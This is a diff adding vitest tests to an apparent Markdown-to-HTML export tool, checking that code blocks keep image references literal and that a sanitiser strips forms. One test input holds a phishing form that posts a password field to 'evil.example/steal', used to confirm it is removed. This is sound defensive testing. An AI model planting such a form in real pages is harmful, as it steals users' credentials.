@@ -4,6 +4,7 @@ import { join } from "node:path";
 import { promisify } from "node:util";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
 import { SessionStore } from "../session-store";
+import { renderMarkdown } from "../../shared/render-markdown";
 import { sopMarkdown } from "../../shared/sop-markdown";
 import type { Session } from "../../shared/types";
 import { tempDir } from "../../../test/tmp";
@@ -51,6 +52,28 @@ describe("sopHtml", () => {
       const bytes = Buffer.from(src.slice("data:image/jpeg;base64,".length), "base64");
       expect(bytes.equals(store.readBinary(session.id, session.frames[i].file))).toBe(true);
     });
+  });
+
+  it("shows code as written: no frame embedded inside it and no line of it lost", () => {
+    const md = [
+      "# Code",
+      "",
+      "Write `![a](frames/f0001.jpg)` to show a frame.",
+      "",
+      "```",
+      "![b](frames/f0002.jpg)",
+      "![gone](frames/f0009.jpg)",
+      "```",
+      "",
+      "![shown](frames/f0003.jpg) and ![missing](frames/f0009.jpg)",
+      "",
+    ].join("\n");
+    const html = exportHtml(store, withMarkdown(md));
+    expect(html).not.toContain("kvr-embed-");
+    expect(html).toContain("<code>![a](frames/f0001.jpg)</code>");
+    expect(html).toContain("![b](frames/f0002.jpg)\n![gone](frames/f0009.jpg)\n</code></pre>");
+    expect(imgSources(html)).toHaveLength(1);
+    expect(imgSources(html)[0].startsWith("data:image/jpeg;base64,")).toBe(true);
   });
 
   it("links frames and the logo relatively for the published copy", () => {
@@ -154,6 +177,20 @@ describe("sanitising", () => {
     expect(imgSources(body).some((s) => (mode === "inline" ? s.startsWith("data:image/jpeg;base64,") : s === "frames/f0002.jpg"))).toBe(true);
     // A data: image written into the Markdown by hand passes the shared policy too.
     expect(imgSources(body)).toContain(`data:image/png;base64,${PNG.toString("base64")}`);
+  });
+
+  it("keeps a document read-only, its task boxes as signs, and the session's kvr-media addresses", () => {
+    const html = sanitizeHtml(
+      renderMarkdown(
+        '<form action="https://evil.example/steal"><input name="password"><select><option>a</option></select><textarea>t</textarea><button formaction="https://evil.example">Send</button></form>\n\n- [x] done\n- [ ] open\n\n![step](kvr-media://20250131-140322-k3fz/frames/f0001.jpg) [clip](kvr-media://20250131-140322-k3fz/audio-1.webm)',
+      ),
+    );
+    expect(html).not.toMatch(/<(form|input|select|option|textarea|button)\b|evil\.example/i);
+    expect(html).toContain("Send");
+    expect(html).toContain("☑ done");
+    expect(html).toContain("☐ open");
+    expect(html).toContain('src="kvr-media://20250131-140322-k3fz/frames/f0001.jpg"');
+    expect(html).toContain('href="kvr-media://20250131-140322-k3fz/audio-1.webm"');
   });
 
   it.each([
